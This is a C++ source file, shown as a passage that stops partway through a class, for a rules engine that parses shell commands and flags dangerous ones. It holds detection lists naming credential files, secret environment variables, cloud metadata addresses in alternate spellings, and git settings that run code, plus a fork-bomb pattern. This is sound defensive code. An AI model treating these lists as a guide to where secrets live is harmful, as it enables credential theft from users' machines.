#include "text/command_rules.h"

#include <arpa/inet.h>
#include <fnmatch.h>
#include <pwd.h>

#include <algorithm>
#include <array>
#include <cstring>
#include <filesystem>
#include <map>
#include <optional>
#include <set>
#include <span>

#include "core/files.h"
#include "text/regex.h"
#include "text/unicode.h"

namespace yelto::CommandRules {

namespace {

// Nested texts (substitutions, eval, sh -c, interpreter code) deeper than this are not read.
constexpr int kMaxDepth = 24;
// All the text one verdict reads, nested texts counted again: past it the rest is unchecked, so
// a text built to make the rules slow is refused rather than waited for.
constexpr std::size_t kMaxJudgedBytes = 4 * kMaxCommandBytes;

constexpr std::string_view kWipe = "루트·홈·작업 폴더 전체 삭제";
constexpr std::string_view kOutsideDelete = "작업 폴더 밖에서 삭제";
constexpr std::string_view kOutsideRecursive = "작업 폴더 밖 재귀 삭제";
constexpr std::string_view kUnknownDelete = "대상을 알 수 없는 삭제";
constexpr std::string_view kRecursiveDelete = "폴더 재귀 삭제";
constexpr std::string_view kFileDelete = "파일 삭제";
constexpr std::string_view kDisk = "디스크 초기화 또는 덮어쓰기";
constexpr std::string_view kForkBomb = "포크 폭탄";
constexpr std::string_view kDownloadedScript = "신뢰하지 않는 서버의 스크립트 실행";
constexpr std::string_view kHiddenScript = "숨긴 스크립트 실행";
constexpr std::string_view kPipedScript = "파이프로 받은 스크립트 실행";
constexpr std::string_view kPrivileged = kPrivilegedReason;
constexpr std::string_view kSubstituted = "치환된 명령 실행";
constexpr std::string_view kTruncateOutside = "작업 폴더 밖 파일 덮어쓰기";
constexpr std::string_view kProtectedWrite = "보호된 설정·인증 파일 변경";
constexpr std::string_view kOwnerAll = "루트·홈 소유권·권한 일괄 변경";
constexpr std::string_view kChmodAll = "모든 사용자에게 재귀적으로 권한 부여";
constexpr std::string_view kKillAll = "모든 프로세스 종료";
constexpr std::string_view kCrontab = "예약 작업 전체 삭제";
constexpr std::string_view kForcePush = "기본 브랜치 강제 푸시";
constexpr std::string_view kExfiltration = "비밀값 외부 전송";
constexpr std::string_view kSecretSweep = "비밀 파일 수집";
constexpr std::string_view kInterpreterCommand = "인터프리터가 명령 실행";
constexpr std::string_view kURLSecret = "URL에 담긴 비밀값 전송";
constexpr std::string_view kSendOut = "외부 서버에 데이터 전송";
constexpr std::string_view kRemoteShell = "외부 서버에 셸 연결";
constexpr std::string_view kHistoryWipe = "Git 기록 영구 삭제";
constexpr std::string_view kDatabaseWipe = "데이터베이스 전체 삭제";
constexpr std::string_view kInfrastructureWipe = "클라우드·클러스터 자원 전체 삭제";
constexpr std::string_view kOutsideMove = "작업 폴더 밖 파일 이동";
constexpr std::string_view kDefaultBranchDelete = "기본 브랜치 삭제";
constexpr std::string_view kForcedPush = "강제 푸시";
constexpr std::string_view kGitClean = "추적하지 않는 파일 삭제";
constexpr std::string_view kHardReset = "작업 내용 강제 초기화";
constexpr std::string_view kMetadata = "클라우드 메타데이터 접근";
constexpr std::string_view kSetuid = "setuid·setgid 권한 부여";
constexpr std::string_view kSecretRead = "인증 정보 읽기 또는 전송";
constexpr std::string_view kGitRunsCode = "Git 설정으로 명령 실행";
constexpr std::string_view kHistory = "셸 기록 삭제";
constexpr std::string_view kDropDatabase = "데이터베이스 삭제";
constexpr std::string_view kDropTable = "테이블 삭제";
constexpr std::string_view kTruncateTable = "테이블 비우기";

// The home folder of the account name, when there is one.
std::optional<std::string> accountHome(const std::string& name) {
    if (name.empty() || name.find_first_not_of("abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789_.-") !=
                            std::string::npos)
        return std::nullopt;
    std::vector<char> buffer(16384);
    struct passwd entry {};
    struct passwd* found = nullptr;
    if (::getpwnam_r(name.c_str(), &entry, buffer.data(), buffer.size(), &found) != 0 || !found || !found->pw_dir ||
        !*found->pw_dir)
        return std::nullopt;
    return std::string(found->pw_dir);
}

bool oneOf(std::string_view word, std::initializer_list<std::string_view> list);
std::string lower(std::string_view text);

// A git setting that names a program git runs (at a status, a fetch, a checkout or at once).
bool gitKeyRunsCode(std::string_view name) {
    const std::string key = lower(name);
    return oneOf(key, {"core.fsmonitor", "core.hookspath", "core.sshcommand", "core.pager", "core.editor",
                       "core.gitproxy", "core.askpass", "credential.helper", "diff.external", "sequence.editor",
                       "gpg.program", "pager.log", "pager.diff", "pager.show", "pager.status"}) ||
           key.starts_with("alias.") || key.starts_with("filter.") || key.ends_with(".textconv") ||
           key.ends_with(".command") || (key.starts_with("credential.") && key.ends_with(".helper"));
}

bool oneOf(std::string_view word, std::initializer_list<std::string_view> list) {
    return std::find(list.begin(), list.end(), word) != list.end();
}

std::string lastPathComponent(std::string_view word) {
    while (word.size() > 1 && word.back() == '/') word.remove_suffix(1);
    if (word == "/") return "/";
    const std::size_t slash = word.rfind('/');
    return std::string(slash == std::string_view::npos ? word : word.substr(slash + 1));
}

bool within(std::string_view full, std::string_view root) {
    if (root == "/") return true;
    return full == root || (full.starts_with(root) && full.size() > root.size() && full[root.size()] == '/');
}

bool isDigits(std::string_view word) {
    return !word.empty() && std::all_of(word.begin(), word.end(), [](char c) { return c >= '0' && c <= '9'; });
}

std::string lower(std::string_view text) {
    std::string out(text);
    for (char& c : out)
        if (c >= 'A' && c <= 'Z') c = static_cast<char>(c - 'A' + 'a');
    return out;
}

int hexValue(char c) {
    if (c >= '0' && c <= '9') return c - '0';
    if (c >= 'a' && c <= 'f') return c - 'a' + 10;
    if (c >= 'A' && c <= 'F') return c - 'A' + 10;
    return -1;
}


void appendEscape(std::string_view text, std::size_t& i, std::string& out, bool echoOctal, bool& stop);

// Reads a $'…' body from pos (just past the opening quote) the way bash decodes it, with the
// escapes printf's format knows; returns the position past the closing quote.
std::size_t ansiQuoted(std::string_view text, std::size_t pos, std::string& word) {
    const std::size_t n = text.size();
    while (pos < n && text[pos] != '\'') {
        if (text[pos] == '\\' && pos + 1 < n) {
            bool stop = false;
            appendEscape(text, pos, word, false, stop);
        } else {
            word += text[pos++];
        }
    }
    return pos < n ? pos + 1 : pos;
}

// The parts [begin, end) one substitution in a word stands for; process: a <(…) or >(…), whose
// word is a file name rather than the text it prints.
struct Substitution {
    std::size_t begin = 0;
    std::size_t end = 0;
    bool process = false;
};

// One simple command as the rules see it: parts[nestedBegin, self) are the substitutions
// inside its words.
struct Part {
    std::vector<std::string> words;
    bool piped = false;
    std::size_t nestedBegin = 0;
    // Words that stand for here-document bodies: (index in words, index in Parser::bodies).
    std::vector<std::pair<std::size_t, std::size_t>> bodies;
    // The substitutions of its words, in the order their "$()" stands in them.
    std::vector<Substitution> substitutions;
};

// A here-document whose body starts after the line that opened it.
struct PendingBody {
    std::string delimiter;
    bool stripTabs = false;  // <<- drops leading tabs
    std::size_t body = 0;
};

struct Parser {
    std::string_view text;
    std::vector<Part> parts;
    bool tooDeep = false;
    std::vector<std::string> bodies;
    std::vector<PendingBody> pending;
    // Up to here the text is arithmetic, $((…)) or ((…)): << shifts there.
    std::size_t arithmeticEnd = 0;

    // The delimiter word of a here-document from pos; quoted says its body is not expanded.
    std::size_t delimiter(std::size_t pos, std::string& word, bool& quoted) const {
        const std::size_t n = text.size();
        while (pos < n && (text[pos] == ' ' || text[pos] == '\t')) ++pos;
        char quote = 0;
        while (pos < n) {
            const char c = text[pos];
            if (quote) {
                if (c == quote)
                    quote = 0;
                else
                    word += c;
                ++pos;
                continue;
            }
            if (c == '\'' || c == '"') {
                quote = c;
                quoted = true;
            } else if (c == '\\' && pos + 1 < n) {
                quoted = true;
                word += text[++pos];
            } else if (std::string_view(" \t\n;&|<>()").find(c) != std::string_view::npos) {
                break;
            } else {
                word += c;
            }
            ++pos;
        }
        return pos;
    }

    // Reads the bodies of the here-documents opened on the line that ended before pos.
    std::size_t readBodies(std::size_t pos) {
        const std::size_t n = text.size();
        for (const PendingBody& p : pending) {
            std::string body;
            while (pos < n) {
                const std::size_t end = std::min(text.find('\n', pos), n);
                std::string_view line = text.substr(pos, end - pos);
                pos = end < n ? end + 1 : n;
                if (p.stripTabs)
                    while (line.starts_with('\t')) line.remove_prefix(1);
                if (line == p.delimiter) break;
                body.append(line);
                body += '\n';
            }
            bodies[p.body] = std::move(body);
        }
        pending.clear();
        return pos;
    }

    // Parses from pos until the closing character (consumed) or the end.
    std::size_t into(std::size_t pos, std::optional<char> until, int depth) {
        std::string word;
        bool quotedWord = false;
        std::vector<std::string> words;
        std::vector<std::pair<std::size_t, std::size_t>> bodyWords;
        std::vector<Substitution> substitutions;
        std::size_t partStart = parts.size();
        char quote = 0;
        auto endWord = [&] {
            if (!word.empty() || quotedWord) words.push_back(std::move(word));
            word.clear();
            quotedWord = false;
        };
        auto endPart = [&](bool piped) {
            endWord();
            if (!words.empty())
                parts.push_back({std::move(words), piped, partStart, std::move(bodyWords), std::move(substitutions)});
            words.clear();
            bodyWords.clear();
            substitutions.clear();
            partStart = parts.size();
        };
        const std::size_t n = text.size();
        while (pos < n) {
            const char c = text[pos];
            if (until && c == *until && quote == 0) {
                endPart(false);
                return pos + 1;
            }
            if (quote == '\'') {
                if (c == '\'')
                    quote = 0;
                else
                    word += c;
                ++pos;
                continue;
            }
            if (quote == 0 && c == '$' && pos + 1 < n && text[pos + 1] == '\'') {
                pos = ansiQuoted(text, pos + 2, word);
                quotedWord = true;
                continue;
            }
            if (quote == 0 && (c == '\'' || c == '"')) {
                quote = c;
                quotedWord = true;
                ++pos;
                continue;
            }
            if (quote == '"' && c == '"') {
                quote = 0;
                ++pos;
                continue;
            }
            if (c == '\\') {
                if (pos + 1 >= n) {
                    word += '\\';
                    ++pos;
                    continue;
                }
                std::size_t next = pos + 1;
                Unicode::decodeNext(text, next);
                if (text[pos + 1] != '\n') word.append(text.substr(pos + 1, next - pos - 1));
                pos = next;
                continue;
            }
            const bool substitution = c == '`' || (c == '$' && pos + 1 < n && text[pos + 1] == '(') ||
                                      (quote == 0 && (c == '<' || c == '>') && pos + 1 < n && text[pos + 1] == '(');
            if (c == '$' || c == '(') {
                if (text.substr(pos + (c == '$' ? 1 : 0)).starts_with("((")) {
                    const std::size_t end = text.find("))", pos);
                    if (end != std::string_view::npos) arithmeticEnd = std::max(arithmeticEnd, end);
                }
            }
            if (substitution) {
                if (depth > kMaxDepth) {
                    tooDeep = true;
                } else {
                    const char close = c == '`' ? '`' : ')';
                    // A <(…) stands as a file name; its command is judged all the same.
                    if (c == '<' || c == '>') endWord();
                    const std::size_t first = parts.size();
                    pos = into(pos + (c == '`' ? 1 : 2), close, depth + 1);
                    substitutions.push_back({first, parts.size(), c == '<' || c == '>'});
                    word += "$()";
                    continue;
                }
            }
            if (quote == '"') {
                word += c;
                ++pos;
                continue;
            }
            // &> and &>> send both outputs to a file: a redirection, not a background command.
            if (c == '&' && pos + 1 < n && text[pos + 1] == '>') {
                endWord();
                ++pos;
                continue;
            }
            if (c == ';' || c == '&' || c == '(' || c == ')' || c == '\n') {
                endPart(false);
                ++pos;
                if (c == '\n' && !pending.empty()) pos = readBodies(pos);
                continue;
            }
            if (c == '|') {
                const bool twice = pos + 1 < n && text[pos + 1] == '|';
                endPart(!twice);
                pos += twice ? 2 : 1;
                if (!twice && pos < n && text[pos] == '&') ++pos;  // |& pipes both outputs
                continue;
            }
            if (c == '<' && pos < arithmeticEnd && text.substr(pos).starts_with("<<")) {
                word += "<<";
                pos += 2;
                continue;
            }
            if (c == '>') {
                endWord();
                ++pos;
                std::string op = ">";
                if (pos < n && (text[pos] == '>' || text[pos] == '&')) op += text[pos++];
                if (pos < n && text[pos] == '|') ++pos;
                words.push_back(op);
                continue;
            }
            if (c == '<') {
                endWord();
                ++pos;
                if (text.substr(pos).starts_with("<<")) {
                    pos += 2;
                    words.push_back("<<<");
                } else if (pos < n && text[pos] == '<') {
                    // A here-document: its body is the command's input, not commands.
                    ++pos;
                    PendingBody body;
                    if (pos < n && text[pos] == '-') {
                        body.stripTabs = true;
                        ++pos;
                    }
                    bool quoted = false;
                    pos = delimiter(pos, body.delimiter, quoted);
                    body.body = bodies.size();
                    bodies.emplace_back();
                    words.push_back(quoted ? "<<'" : "<<");
                    bodyWords.emplace_back(words.size(), body.body);
                    words.emplace_back();
                    pending.push_back(std::move(body));
                } else if (pos < n && (text[pos] == '&' || text[pos] == '>')) {
                    words.push_back(text[pos] == '&' ? "<&" : "<>");
                    ++pos;
                } else {
                    words.push_back("<");
                }
                continue;
            }
            std::size_t next = pos;
            const char32_t cp = Unicode::decodeNext(text, next);
            if (Unicode::isWhitespace(cp))
                endWord();
            else
                word.append(text.substr(pos, next - pos));
            pos = next;
        }
        endPart(false);
        return pos;
    }
};

std::vector<Part> parseParts(std::string_view text, bool& tooDeep) {
    Parser parser{text, {}, false, {}, {}};
    parser.into(0, std::nullopt, 0);
    tooDeep = tooDeep || parser.tooDeep;
    for (Part& part : parser.parts)
        for (const auto& [word, body] : part.bodies) part.words[word] = std::move(parser.bodies[body]);
    return std::move(parser.parts);
}

// Absolute, so that a relative HOME is compared as the folder it names.
std::string homeOf(const Context& context) {
    if (context.home.empty()) return homeDirectory().string();
    std::error_code ec;
    const std::filesystem::path absolute = std::filesystem::absolute(context.home, ec);
    return ec ? context.home : absolute.lexically_normal().string();
}

// A work folder of its own: nothing of the user's lies below it.
constexpr std::string_view kDetachedWorkspace = "/.yelto-workspace";


bool isLoopbackHost(std::string_view host) {
    // 127.0.0.0/8, written as an address: "127.0.0.1.example.com" is somebody else's name.
    return oneOf(lower(host), {"localhost", "127.0.0.1", "::1", "[::1]"}) ||
           (host.starts_with("127.") && host.find_first_not_of("0123456789.") == std::string_view::npos);
}

// Cloud metadata services hand out the machine's credentials to whoever asks from it. IPv4 hosts
// are read by the C library's inet_aton, which takes every classic spelling (2852039166,
// 0xa9fea9fe, 0251.0376.0251.0376, 169.254.43518) the way URL parsers and resolvers do.
bool metadataHost(std::string_view raw) {
    std::string host = lower(raw);
    if (host.starts_with("[") && host.ends_with("]")) host = host.substr(1, host.size() - 2);
    while (!host.empty() && host.back() == '.') host.pop_back();
    if (host.empty()) return false;
    if (oneOf(host, {"metadata.google.internal", "metadata.goog", "metadata", "instance-data",
                     "instance-data.ec2.internal", "metadata.azure.internal"}))
        return true;
    const auto metadataV4 = [](std::uint32_t a) {
        // 169.254.169.254 (AWS, GCP, Azure, OpenStack …), 169.254.170.2 (ECS task roles),
        // 100.100.100.200 (Alibaba Cloud).
        return a == 0xA9FEA9FEu || a == 0xA9FEAA02u || a == 0x646464C8u;
    };
    in_addr v4{};
    if (host.find(':') == std::string::npos && ::inet_aton(host.c_str(), &v4) == 1) return metadataV4(ntohl(v4.s_addr));
    in6_addr v6{};
    if (::inet_pton(AF_INET6, host.c_str(), &v6) == 1) {
        std::array<unsigned char, 16> bytes{};
        std::memcpy(bytes.data(), &v6, 16);
        // fd00:ec2::254 and an IPv4 address mapped into IPv6 (::ffff:169.254.169.254).
        static constexpr std::array<unsigned char, 16> aws = {0xfd, 0, 0x0e, 0xc2, 0, 0, 0, 0,
                                                              0,    0, 0,    0,    0, 0, 0x02, 0x54};
        if (bytes == aws) return true;
        const bool mapped = std::all_of(bytes.begin(), bytes.begin() + 10, [](unsigned char b) { return b == 0; }) &&
                            bytes[10] == 0xff && bytes[11] == 0xff;
        if (mapped) {
            const std::uint32_t a = (std::uint32_t{bytes[12]} << 24) | (std::uint32_t{bytes[13]} << 16) |
                                    (std::uint32_t{bytes[14]} << 8) | bytes[15];
            return metadataV4(a);
        }
    }
    return false;
}

// The host of a word a download tool takes without a scheme (169.254.169.254/latest/…).
std::string barewordHost(std::string_view word) {
    if (word.starts_with("[")) return std::string(word.substr(0, word.find(']') + 1));
    return std::string(word.substr(0, word.find_first_of(":/?#")));
}

// What printf writes for a format and its arguments, or echo -e for its text: escapes and
// conversions expanded, so a script spelt with \n or \x72 reads as the script it is.
void appendEscape(std::string_view text, std::size_t& i, std::string& out, bool echoOctal, bool& stop) {
    const char e = text[i + 1];
    i += 2;
    auto digits = [&](int base, std::size_t most) {
        std::uint32_t value = 0;
        std::size_t n = 0;
        while (n < most && i < text.size()) {
            const int v = base == 8 ? (text[i] >= '0' && text[i] <= '7' ? text[i] - '0' : -1) : hexValue(text[i]);
            if (v < 0) break;
            value = value * static_cast<std::uint32_t>(base) + static_cast<std::uint32_t>(v);
            ++i;
            ++n;
        }
        return std::pair<std::uint32_t, std::size_t>{value, n};
    };
    switch (e) {
        case 'n': out += '\n'; return;
        case 't': out += '\t'; return;
        case 'r': out += '\r'; return;
        case 'a': out += '\a'; return;
        case 'b': out += '\b'; return;
        case 'f': out += '\f'; return;
        case 'v': out += '\v'; return;
        case 'e':
        case 'E': out += '\x1b'; return;
        case 'c': stop = true; return;
        case 'x': {
            const auto [v, n] = digits(16, 2);
            if (n) out += static_cast<char>(v); else out += "\\x";
            return;
        }
        case 'u':
        case 'U': {
            const auto [v, n] = digits(16, e == 'u' ? 4 : 8);
            if (n && v < 0x110000) Unicode::appendUTF8(out, v); else out += std::string("\\") + e;
            return;
        }
        default:
            if (e >= '0' && e <= '7') {
                --i;
                // echo -e and %b write \0NNN; printf's format \NNN.
                if (echoOctal && e == '0') ++i;
                const auto [v, n] = digits(8, 3);
                out += static_cast<char>(n ? v & 0xFF : 0);
                return;
            }
            out += e;
    }
}

std::string expandEscapes(std::string_view text, bool echoOctal, bool* stopped = nullptr) {
    std::string out;
    bool stop = false;
    for (std::size_t i = 0; i < text.size() && !stop;) {
        if (text[i] == '\\' && i + 1 < text.size())
            appendEscape(text, i, out, echoOctal, stop);
        else
            out += text[i++];
    }
    if (stopped) *stopped = stop;
    return out;
}

std::string printfOutput(const std::vector<std::string>& args) {
    std::size_t first = 0;
    if (first < args.size() && args[first] == "--") ++first;
    if (first >= args.size()) return {};
    const std::string_view format = args[first];
    std::size_t next = first + 1;
    std::string out;
    // The format is used again while arguments remain, as printf does.
    for (int round = 0; round < 64; ++round) {
        bool stop = false;
        for (std::size_t i = 0; i < format.size() && !stop;) {
            const char c = format[i];
            if (c == '\\' && i + 1 < format.size()) {
                appendEscape(format, i, out, false, stop);
                continue;
            }
            if (c != '%' || i + 1 >= format.size()) {
                out += c;
                ++i;
                continue;
            }
            ++i;
            if (format[i] == '%') {
                out += '%';
                ++i;
                continue;
            }
            while (i < format.size() && std::string_view("-+ #0123456789.*").find(format[i]) != std::string_view::npos) ++i;
            if (i >= format.size()) break;
            const char conversion = format[i++];
            const std::string arg = next < args.size() ? args[next] : std::string();
            if (next < args.size()) ++next;
            if (conversion == 'b') {
                bool cut = false;
                out += expandEscapes(arg, true, &cut);
                stop = cut;
            } else if (conversion == 'c') {
                if (!arg.empty()) out += arg.front();
            } else {
                out += arg;
            }
        }
        if (stop || next >= args.size() || next == first + 1) break;
    }
    return out;
}

// Whether a find -name or -path pattern takes the names of keys and credentials and not those
// of ordinary files: id_*, *.pem and .env* do, * does not.
bool secretPattern(std::string_view pattern, bool path, bool caseless) {
    static constexpr std::string_view kSecretNames[] = {
        "id_rsa", "id_ed25519", "id_ecdsa", "id_dsa", "id_rsa.pub", "server.pem", "private.key", "tls.key",
        "cert.p12", "cert.pfx", "credentials", ".env", ".netrc", ".git-credentials", ".npmrc", ".pypirc",
        "credentials.json", "secrets.yml", "token.json"};
    static constexpr std::string_view kSecretPaths[] = {
        "/home/u/.ssh/id_rsa", "/home/u/.ssh/id_ed25519", "/home/u/.aws/credentials", "/home/u/.ssh/config",
        "/home/u/.config/gh/hosts.yml", "/home/u/.kube/config", "/home/u/.gnupg/private-keys-v1.d/k.key",
        "/srv/app/.env", "/etc/ssl/private/server.key"};
    static constexpr std::string_view kOrdinaryNames[] = {"README.md", "main.c", "notes.txt", "Makefile", "a.py",
                                                          "index.js", "build.log", "data.json", "x"};
    static constexpr std::string_view kOrdinaryPaths[] = {"/home/u/work/src/main.c", "/home/u/work/README.md",
                                                          "/home/u/work/build/app.o", "/home/u/notes.txt"};
    const std::string p(pattern);
    const int flags = caseless ? FNM_CASEFOLD : 0;
    const auto matches = [&](std::string_view name) { return ::fnmatch(p.c_str(), std::string(name).c_str(), flags) == 0; };
    const auto& secrets = path ? std::span<const std::string_view>(kSecretPaths) : std::span<const std::string_view>(kSecretNames);
    const auto& ordinary =
        path ? std::span<const std::string_view>(kOrdinaryPaths) : std::span<const std::string_view>(kOrdinaryNames);
    return std::any_of(secrets.begin(), secrets.end(), matches) && std::none_of(ordinary.begin(), ordinary.end(), matches);
}

// Environment generators whose output eval runs by design: eval "$(ssh-agent -s)".
bool environmentGenerator(std::string_view program) {
    return oneOf(program, {"ssh-agent", "pyenv", "rbenv", "nodenv", "goenv", "jenv", "direnv", "conda", "brew",
                           "opam", "fnm", "zoxide", "starship", "mise", "rtx", "dircolors", "keychain", "gpg-agent",
                           "luarocks", "pdm", "poetry", "thefuck", "docker-machine", "minikube", "op", "asdf", "uv",
                           "gh", "helm", "kubectl", "rustup"});
}

// A device that holds a file system: writing it destroys what is stored there.
bool blockDevice(std::string_view full) {
    for (std::string_view prefix : {"/dev/sd", "/dev/nvme", "/dev/vd", "/dev/xvd", "/dev/hd", "/dev/mmcblk",
                                    "/dev/disk/", "/dev/mapper/", "/dev/md", "/dev/dm-", "/dev/loop"})
        if (full.starts_with(prefix)) return true;
    return false;
}

// The host of a word that reads as a URL; nothing otherwise.
std::optional<std::string> urlHost(std::string_view word) {
    const std::size_t scheme = word.find("://");
    if (scheme == std::string_view::npos) return std::nullopt;
    std::string_view rest = word.substr(scheme + 3);
    rest = rest.substr(0, rest.find_first_of("/?#"));
    if (const std::size_t at = rest.rfind('@'); at != std::string_view::npos) rest = rest.substr(at + 1);
    if (rest.starts_with("[")) return std::string(rest.substr(0, rest.find(']') + 1));
    return std::string(rest.substr(0, rest.find(':')));
}

const Regex& secretVariable() {
    // $GITHUB_TOKEN, ${AWS_SECRET_ACCESS_KEY}, $DB_PASSWORD and the like.
    static const Regex pattern(R"(\$\{?[A-Za-z_]*(?:TOKEN|SECRET|KEY|PASSWORD|PASSWD|CREDENTIALS?)[A-Za-z0-9_]*\}?)",
                               RegexFlags::CaseInsensitive);
    return pattern;
}

const Regex& forkBombPattern() {
    static const Regex pattern(
        R"(([:\w]+)\s*\(\s*\)\s*\{\s*\1\s*\|\s*\1\s*&|\bfork\s+while\s+fork\b|while\b[^\n]{0,40}\bfork\s*\()");
    return pattern;
}

const Regex& keyInURL() {
    static const Regex pattern(
        R"((?:[?&;#](?:[\w.-]*[_-])?(?:token|key|apikey|api_key|secret|password|passwd|pwd|auth|signature|sig|credential)s?=[^&\s]{4,})|(?://[^/@\s:]+:[^/@\s]+@))",
        RegexFlags::CaseInsensitive);
    return pattern;
}

const Regex& secretName() {
    static const Regex pattern(
        R"((?:\.pem|\.key|\.p12|\.pfx|id_rsa|id_ed25519|id_ecdsa|id_dsa|\.env|credentials|\.netrc|\.git-credentials|\.ssh|\.aws|\.kube|\.npmrc|\.pypirc)\b)",
        RegexFlags::CaseInsensitive);
    return pattern;
}

bool regexHits(const Regex& regex, std::string_view text, bool& stopped) {
    const std::optional<bool> hit = regex.contains(text);
    if (!hit) stopped = true;
    return hit.value_or(false);
}

// NAME=value or NAME+=value.
bool isAssignment(std::string_view word) {
    const auto letter = [](char c) { return (c >= 'A' && c <= 'Z') || (c >= 'a' && c <= 'z') || c == '_'; };
    if (word.empty() || !letter(word[0])) return false;
    std::size_t i = 1;
    while (i < word.size() && (letter(word[i]) || (word[i] >= '0' && word[i] <= '9'))) ++i;
    if (i < word.size() && word[i] == '+') ++i;
    return i < word.size() && word[i] == '=';
}

// What the rules know of the text flowing into a command.
struct Feed {
    bool downloaded = false;  // from a download of a remote server
    bool decoded = false;     // from a decoder (base64 -d, xxd -r, gunzip …)
    bool piped = false;       // from any command at all
    bool secret = false;      // holds environment variables or a secret file
    std::optional<std::string> echoed;  // the literal text an echo or printf wrote
    bool nestedDownload = false;        // a substitution in the words downloads
    bool nestedDecoded = false;         // a substitution in the words decodes
    bool nestedSecret = false;          // a substitution in the words yields a secret
    std::optional<std::vector<std::string>> stdinFolders;  // find's start folders piped into xargs
};

// What the rules learn of one simple command, for the commands it feeds.
struct Yield {
    bool download = false;
    bool decoder = false;
    bool secret = false;
    std::optional<std::string> echoed;
    std::optional<std::vector<std::string>> findFolders;
};

// What one substitution prints, when the rules know it (echo rm), and the program it runs.
struct Output {
    std::optional<std::string> text;
    std::string program;
};

class Judge {
public:
    explicit Judge(const Context& context)
        : home_(homeOf(context)),
          root_(context.workspace.empty() ? std::string(kDetachedWorkspace)
                                          : CommandRules::resolve(context.workspace, "/", home_)),
          holdsSecret_(context.holdsSecret) {}

    Verdict take() { return std::move(verdict_); }
    Verdict& verdict() { return verdict_; }

    void text(std::string_view script, const std::string& directory, int depth) {
        if (depth > kMaxDepth || !spend(script.size())) {
            incomplete();
            return;
        }
        bool stopped = false;
        if (mayHoldForkBomb(script) && regexHits(forkBombPattern(), script, stopped)) raise(Level::deny, kForkBomb);
        if (stopped) incomplete();
        bool tooDeep = false;
        const std::vector<Part> parts = parseParts(script, tooDeep);
        if (tooDeep) incomplete();
        std::vector<Yield> yields(parts.size());
        std::vector<Feed> feeds(parts.size());
        // A part inside a substitution of a later part: a cd there moves nothing outside it.
        std::vector<int> opened(parts.size() + 1, 0);
        for (std::size_t j = 0; j < parts.size(); ++j) {
            opened[parts[j].nestedBegin] += 1;
            opened[j] -= 1;
        }
        int nesting = 0;
        std::string here = directory;
        std::map<std::string, std::string, std::less<>> variables;
        for (std::size_t i = 0; i < parts.size(); ++i) {
            nesting += opened[i];
            const Part& part = parts[i];
            Feed& feed = feeds[i];
            if (part.nestedBegin > 0 && parts[part.nestedBegin - 1].piped) {
                const std::size_t from = part.nestedBegin - 1;
                const Yield& y = yields[from];
                const Feed& f = feeds[from];
                feed.piped = true;
                feed.downloaded = y.download || f.downloaded;
                feed.decoded = y.decoder || f.decoded;
                feed.secret = y.secret || f.secret;
                feed.echoed = y.echoed;
                feed.stdinFolders = y.findFolders;
            }
            for (std::size_t j = part.nestedBegin; j < i; ++j) {
                feed.nestedDownload = feed.nestedDownload || yields[j].download || feeds[j].downloaded;
                feed.nestedDecoded = feed.nestedDecoded || yields[j].decoder || feeds[j].decoded;
                feed.nestedSecret = feed.nestedSecret || yields[j].secret || feeds[j].secret;
            }
            // NAME=value alone sets a shell variable: a later $NAME or ${NAME} word is that value.
            if (nesting == 0 && std::all_of(part.words.begin(), part.words.end(), isAssignment)) {
                for (const std::string& a : part.words) {
                    const std::size_t eq = a.find('=');
                    const std::string name = a.substr(0, a[eq - 1] == '+' ? eq - 1 : eq);
                    if (a[eq - 1] != '+' && a.find_first_of("$`", eq) == std::string::npos)
                        variables[name] = a.substr(eq + 1);
                    else
                        variables.erase(name);
                }
            }
            // An unquoted expansion is split into words ($x with x='rm -rf' runs rm), and
            // ${NAME:-text} of a variable the line never set is its text: the worse readings.
            std::vector<std::string> w;
            for (const std::string& word : part.words) {
                std::optional<std::string> value;
                if (word.size() >= 2 && word[0] == '$') {
                    const bool braced = word[1] == '{' && word.back() == '}';
                    const std::string inner = braced ? word.substr(2, word.size() - 3) : word.substr(1);
                    if (const auto known = variables.find(inner); known != variables.end()) {
                        value = known->second;
                    } else if (const std::size_t op = inner.find_first_of(":-="); braced && op != std::string::npos &&
                                                                                   op > 0) {
                        const auto set = variables.find(inner.substr(0, op));
                        std::string_view rest = std::string_view(inner).substr(op);
                        for (std::string_view form : {":-", ":=", "-", "="})
                            if (set == variables.end() && rest.starts_with(form)) {
                                value = std::string(rest.substr(form.size()));
                                break;
                            }
                    }
                }
                if (!value) {
                    w.push_back(word);
                    continue;
                }
                std::size_t from = w.size();
                for (std::size_t at = 0; at < value->size();) {
                    const std::size_t end = std::min(value->find_first_of(" \t\n", at), value->size());
                    if (end > at) w.push_back(value->substr(at, end - at));
                    at = end + 1;
                }
                if (w.size() == from) w.push_back(std::string());
            }
            std::vector<Output> outputs;
            for (const Substitution& sub : part.substitutions)
                outputs.push_back(sub.process ? Output{} : outputOf(sub, parts, yields));
            yields[i] = words(std::move(w), feed, here, depth, outputs);
            if (nesting == 0 && !part.words.empty() && (part.words.front() == "cd" || part.words.front() == "pushd")) {
                const std::string target = part.words.size() > 1 ? part.words.back() : "~";
                if (target != "-") here = resolvePath(target, here);
            }
        }
    }

    // The text a substitution prints: what the echo, printf or cat at the ends of its pipelines
    // write, when each is known.
    static Output outputOf(const Substitution& sub, const std::vector<Part>& parts, const std::vector<Yield>& yields) {
        Output out;
        // An empty range is the "$()" of a text judged again: what it stood for was not known.
        if (sub.begin == sub.end) return out;
        // A part is nested in a later part of the range when that part's substitutions begin at
        // or before it: marked in one sweep from the end.
        std::vector<char> nested(sub.end - sub.begin, 0);
        std::size_t lowest = sub.end;
        for (std::size_t j = sub.end; j-- > sub.begin;) {
            nested[j - sub.begin] = lowest <= j;
            lowest = std::min(lowest, parts[j].nestedBegin);
        }
        std::string text;
        bool known = true;
        for (std::size_t j = sub.begin; j < sub.end; ++j) {
            if (nested[j - sub.begin]) continue;
            if (out.program.empty() && !parts[j].words.empty()) out.program = lastPathComponent(parts[j].words.front());
            if (parts[j].piped) continue;
            if (!yields[j].echoed) {
                known = false;
                continue;
            }
            if (!text.empty()) text += '\n';
            text += *yields[j].echoed;
        }
        if (known) out.text = std::move(text);
        return out;
    }

    std::string resolvePath(std::string_view path, std::string_view base) const {
        return CommandRules::resolve(path, base, home_);
    }
    const std::string& root() const { return root_; }
    const std::string& home() const { return home_; }

    // A path no command can name exactly: a variable or a substitution stands in it.
    static bool unknownPath(std::string_view word) {
        std::string_view rest = word;
        for (std::string_view prefix : {"${HOME}", "$HOME"})
            if (rest.starts_with(prefix)) rest.remove_prefix(prefix.size());
        return rest.find_first_of("$`") != std::string_view::npos;
    }

